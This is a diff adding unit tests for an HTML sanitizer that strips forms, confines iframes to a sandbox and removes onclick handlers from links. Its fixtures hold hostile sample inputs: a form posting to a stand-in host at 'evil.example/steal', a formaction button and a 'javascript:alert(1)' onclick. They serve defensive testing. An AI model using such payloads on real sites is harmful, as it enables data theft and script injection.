@@ -68,4 +68,56 @@ describe('sanitizeAuthorHtml', () => {
     expect(frame?.hasAttribute('allowfullscreen')).toBe(true);
     expect(box.querySelector('img')?.getAttribute('src')).toMatch(/^data:image\/png/);
   });
+
+  it.each([
+    ['<form action="https://evil.example/steal"><input name="q" value="x"><button>Send</button></form>'],
+    ['<form><select name="a"><option>one</option></select><textarea name="t">hi</textarea><input type="submit"></form>'],
+    ['<button form="login" formaction="https://evil.example" type="submit">Send</button><input form="login" type="image" src="x.png">'],
+  ])('%s keeps no form, nor anything that submits one', (html) => {
+    const box = parsed(html);
+    expect(box.querySelector('form, input, button, select, textarea, option')).toBeNull();
+    expect(box.querySelector('[form], [formaction]')).toBeNull();
+  });
+
+  it('puts every frame in a sandbox without top navigation and keeps only the video features of its permissions', () => {
+    const box = parsed(
+      '<iframe src="https://www.video.example/embed/xyz" sandbox="allow-top-navigation allow-forms" ' +
+        'allow="accelerometer; autoplay; camera \'src\'; clipboard-write; encrypted-media; geolocation; picture-in-picture; fullscreen" allowfullscreen></iframe>' +
+        '<iframe src="https://www.video.example/embed/abc"></iframe>',
+    );
+    const [video, plain] = [...box.querySelectorAll('iframe')];
+    expect(video.getAttribute('sandbox')!.split(' ').sort()).toEqual(
+      ['allow-popups', 'allow-popups-to-escape-sandbox', 'allow-presentation', 'allow-same-origin', 'allow-scripts'],
+    );
+    expect(video.getAttribute('allow')).toBe('autoplay; encrypted-media; picture-in-picture; fullscreen');
+    expect(video.hasAttribute('allowfullscreen')).toBe(true);
+    expect(plain.hasAttribute('allow')).toBe(false);
+    expect(plain.getAttribute('sandbox')).not.toContain('allow-top-navigation');
+  });
+
+  it.each([
+    [`<a href="#" onclick="window.open('https://shop.example/menu', '_system')">menu</a>`, 'https://shop.example/menu', '_system'],
+    [`<a onclick="window.open('https://shop.example/menu', '_blank'); return false;">menu</a>`, 'https://shop.example/menu', '_blank'],
+    [`<a href="#" onclick="window.open('javascript:alert(1)', '_system')">menu</a>`, '#', null],
+    [`<a href="https://shop.example/a" onclick="window.open('https://evil.example', '_system')">menu</a>`, 'https://shop.example/a', '_blank'],
+  ])('%s becomes a plain link to %s (target %s) without its handler', (html, href, target) => {
+    const link = parsed(html).querySelector('a')!;
+    expect([link.getAttribute('href'), link.getAttribute('target'), link.getAttributeNames().filter((n) => n.startsWith('on'))]).toEqual([
+      href,
+      target,
+      [],
+    ]);
+  });
+
+  it.each([
+    ['<a href="https://shop.example/a">a</a>', '_blank'],
+    ['<a href="https://shop.example/a" target="_top">a</a>', '_blank'],
+    ['<a href="/elsewhere" target="_self">a</a>', '_blank'],
+    ['<a href="https://shop.example/a" target="_system">a</a>', '_system'],
+    ['<a href="#top">a</a>', null],
+    ['<a href="mailto:ana@example.com">a</a>', null],
+    ['<svg><a href="https://shop.example/a"><text>a</text></a></svg>', '_blank'],
+  ])('%s opens outside the app window: target %s', (html, target) => {
+    expect(parsed(html).querySelector('a')!.getAttribute('target')).toBe(target);
+  });
 });
